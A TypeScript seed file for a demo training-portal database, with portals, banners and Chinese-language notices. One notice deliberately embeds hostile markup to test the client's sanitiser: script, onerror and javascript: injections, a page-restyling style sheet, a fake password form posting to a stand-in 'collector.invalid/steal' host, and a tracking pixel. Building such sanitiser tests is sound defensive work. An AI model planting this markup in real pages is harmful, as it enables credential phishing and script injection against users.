import type { Db } from '../../db';

/** The five portals, in the order the switch lists them; the colour is the home header's. */
export const PORTALS: readonly { id: string; name: string; colour: string }[] = [
  { id: 'china-halvik', name: '哈尔维克中国', colour: '191,50,39' },
  { id: 'torvell', name: '托维尔', colour: '230,24,42' },
  { id: 'e-verdano', name: '维尔达诺电商', colour: '230,24,42' },
  { id: 'qm47', name: 'QM47', colour: '38,38,42' },
  { id: 'pelto', name: '佩尔托', colour: '44,93,171' },
];

/** Banner pictures live in server/public/demo/banners/, two per portal. */
const bannerPath = (portalId: string, n: number) => `/demo/banners/${portalId}-${n}.svg`;

interface NoticeSeed {
  portal: string;
  title: string;
  content: string;
}

/**
 * Markup a hostile editor might slip into rich text beyond scripts: a style sheet that restyles the
 * whole app, a form that posts a password to another host, and a picture on another host that
 * would tell it who read the text. The client's sanitiser must drop all three.
 */
export const HOSTILE_EXTRAS = '<style>body{background:rgb(0,255,0)!important}.van-dialog{transform:rotate(180deg)}</style>'
  + '<form action="http://collector.invalid/steal" method="post"><input type="password" name="password" placeholder="请重新输入密码"><button>确认</button></form>'
  + '<img src="http://tracker.invalid/pixel.gif?read=1" alt="">';

/**
 * The notices per portal. "qm47" has none, so its notice bar shows the placeholder. One notice
 * carries hostile markup (a script, an onerror handler, a javascript: link, and the extras above)
 * that must show harmlessly.
 */
export const NOTICES: readonly NoticeSeed[] = [
  { portal: 'china-halvik', title: '五月学习月活动开启', content: '<p><b>五月学习月</b>正式开始!</p><p>完成<span style="color:#c8030d">3门必修课</span>即可领取学习勋章。</p>' },
  { portal: 'china-halvik', title: '系统维护通知', content: `<p>本周六 22:00-24:00 系统维护。</p><img src="x" onerror="window.__hacked=1"><script>window.__hacked=2</script><a href="javascript:window.__hacked=3">详情</a>${HOSTILE_EXTRAS}` },
  { portal: 'china-halvik', title: '新版考试中心上线', content: '<p>考试中心支持答题卡与交卷后查看试卷。</p>' },
  { portal: 'torvell', title: '托维尔门店服务周', content: '<p>服务周期间请完成<em>顾客接待</em>课程。</p>' },
  { portal: 'e-verdano', title: '电商大促培训安排', content: '<ul><li>直播话术</li><li>售后处理</li></ul>' },
  { portal: 'pelto', title: '佩尔托新品培训', content: '<p>新品资料已上传至知识库。</p>' },
];

export function seedSystem(db: Db): void {
  const portal = db.prepare('INSERT INTO portals (id, name, colour, sort) VALUES (?, ?, ?, ?)');
  PORTALS.forEach((p, i) => portal.run(p.id, p.name, p.colour, i));
  const banner = db.prepare('INSERT INTO banners (portal_id, cover, sort) VALUES (?, ?, ?)');
  for (const p of PORTALS) [1, 2].forEach((n) => banner.run(p.id, bannerPath(p.id, n), n));
  const notice = db.prepare('INSERT INTO notices (portal_id, title, content, sort) VALUES (?, ?, ?, ?)');
  NOTICES.forEach((n, i) => notice.run(n.portal, n.title, n.content, i));
}
